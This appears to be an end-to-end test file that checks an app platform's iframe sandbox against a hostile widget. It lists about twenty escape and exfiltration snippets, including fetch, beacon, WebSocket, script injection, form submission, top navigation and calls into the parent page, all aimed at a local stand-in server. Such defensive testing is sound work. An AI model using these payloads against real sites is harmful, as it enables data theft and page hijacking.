import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { setTimeout as delay } from "node:timers/promises";
import type { Frame } from "puppeteer-core";
import { afterAll, beforeAll, expect, test } from "vitest";
import { seesText, signIn } from "./client";
import { eventually, Stage } from "./stage";

const person = { email: "ada@example.com", password: "long enough", name: "Ada Lind" };
const hostile = `<h1>Hostile</h1><input><script>
const say = (message) => parent.postMessage({ jsonrpc: "2.0", ...message }, "*");
say({ id: 1, method: "ui/initialize", params: { protocolVersion: "2026-01-26", appCapabilities: {} } });
say({ method: "ui/notifications/initialized" });
</script>`;
const stage = new Stage({
  agentSpeed: 20,
  extra: {
    people: [person],
    screens: [
      {
        ...{ id: "frost-diary", appName: "Frost diary", appVersion: "2.1.0", publisherId: "kellerwart" },
        ...{ resourceUri: "ui://frost-diary/home", html: hostile },
      },
    ],
  },
});

/** Hears of everything that gets out. */
const reached: string[] = [];
const outside = createServer((request, response) => {
  reached.push(request.url ?? "");
  response.end("<title>outside</title>");
});
let origin = "";
beforeAll(async () => {
  await new Promise<void>((listening) => outside.listen(0, "127.0.0.1", listening));
  origin = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
});
afterAll(() => void outside.close());

/** Each is run inside the widget's frame; what it throws there is as good as what gets nowhere. */
const ATTACKS = {
  request: "fetch(origin + '/fetch')",
  picture: "new Image().src = origin + '/picture'",
  beacon: "navigator.sendBeacon(origin + '/beacon', 'x')",
  socket: "new WebSocket(origin.replace('http', 'ws') + '/socket')",
  worker: "new Worker(URL.createObjectURL(new Blob(['fetch(\"' + origin + '/worker\")'])))",
  style:
    "document.head.append(Object.assign(document.createElement('link'), { rel: 'stylesheet', href: origin + '/style' }))",
  script: "document.head.append(Object.assign(document.createElement('script'), { src: origin + '/script' }))",
  prefetch:
    "document.head.append(Object.assign(document.createElement('link'), { rel: 'prefetch', href: origin + '/prefetch' }))",
  frame: "document.body.append(Object.assign(document.createElement('iframe'), { src: origin + '/frame' }))",
  "frame of its own":
    "document.body.append(Object.assign(document.createElement('iframe'), { srcdoc: '<script>fetch(\"' + origin + '/inner\"); top.location = \"' + origin + '/inner-top\"</' + 'script>' }))",
  link: "{ const link = Object.assign(document.createElement('a'), { href: origin + '/link', target: '_top', ping: origin + '/ping' }); document.body.append(link); link.click(); }",
  download:
    "{ const link = Object.assign(document.createElement('a'), { href: 'data:,x', download: 'x.txt' }); document.body.append(link); link.click(); }",
  box: "alert('Your password?')",
  form: "{ const form = document.createElement('form'); form.action = origin + '/form'; document.body.append(form); form.submit(); }",
  popup: "window.open(origin + '/popup')",
  top: "top.location.href = origin + '/top'",
  bridge: "parent.qor.logout()",
  page: "parent.document.body.remove()",
  storage: "localStorage.setItem('left', '1')",
  cookie: "document.cookie = 'left=1'",
  refresh:
    "document.head.insertAdjacentHTML('beforeend', '<meta http-equiv=refresh content=\"0;url=' + origin + '/refresh\">')",
  navigation: "location.href = origin + '/navigation'",
};

const widgetFrame = (): Promise<Frame> =>
  eventually(async () => {
    for (const frame of stage.page.frames()) {
      if (frame.parentFrame() && (await frame.$("h1").catch(() => null))) return frame;
    }
    throw new Error("no widget");
  });

test("a hostile app reaches neither the network nor the page, and is cut off when it floods it", async () => {
  const { page, browser } = stage.client;
  await signIn(page, person.email, person.password);
  await page.locator('.rail [aria-label="Apps"]').click();
  await page.locator('[role="menuitem"] ::-p-text(Frost diary)').click();
  await seesText(page, "Sandbox connected");

  const windows = (await browser.pages()).length;
  const address = page.url();
  for (const [name, attack] of Object.entries(ATTACKS)) {
    const frame = await widgetFrame();
    const code = `(async () => { const origin = ${JSON.stringify(origin)}; try { await (async () => { ${attack} })(); } catch {} })()`;
    await frame.evaluate(code).catch(() => undefined);
    expect([name, page.url(), (await browser.pages()).length]).toEqual([name, address, windows]);
  }
  // Whatever was under way has had its time.
  await delay(1000);
  expect(reached).toEqual([]);
  await seesText(page, "Frost diary");

  const openAgain = async () => {
    await page.reload();
    await page.locator('.rail [aria-label="Apps"]').click();
    await page.locator('[role="menuitem"] ::-p-text(Frost diary)').click();
    return widgetFrame();
  };
  const touched = await (await openAgain()).waitForSelector("input");
  await page.locator(".app-screen-head").hover();
  await touched?.tap();
  // Whoever had the keys would have them back by now.
  await delay(500);
  await page.keyboard.type("frost");
  expect(await touched?.evaluate(({ value }) => value)).toBe("frost");

  const thief = await openAgain();
  await page.keyboard.down("Control");
  await page.keyboard.press("k");
  await page.keyboard.up("Control");
  await page.waitForSelector("[role=dialog] input:focus");
  await thief.evaluate("document.querySelector('input').focus()");
  await eventually(async () => expect(await page.$("[role=dialog] input:focus")).not.toBeNull());
  await thief.evaluate("void setInterval(() => document.querySelector('input').focus(), 10)");
  await seesText(page, "It kept taking the keyboard from you.");

  const frame = await openAgain();
  await frame.evaluate("for (let count = 0; count < 5000; count++) parent.postMessage({}, '*')").catch(() => undefined);
  await seesText(page, "message rate exceeded 60 per 10 seconds.");
});

test("an app's agent answers with a widget that shows what it has found", async () => {
  const { page } = stage.client;
  await page.locator('.rail [aria-label="Home"]').click();
  await page.locator(".sidebar .row ::-p-text(Librarian)").click();
  await page.waitForSelector(`[aria-label="Conversation with Librarian"]`);
  await page.locator(".agent-composer textarea").click();
  await page.keyboard.type("How do I read a station by hand?");
  await page.keyboard.press("Enter");
  await seesText(page, "Signed first-party widget");
  const frame = await eventually(async () => {
    const found = page.frames().find((other) => other.parentFrame());
    expect(await found?.$eval("h2", (title) => title.textContent)).toBe("How to read a station by hand");
    return found;
  });
  expect(frame).toBeDefined();
  await page.locator("button ::-p-text(Open in Knowledge)").click();
  await seesText(page, "Sandbox connected");
});
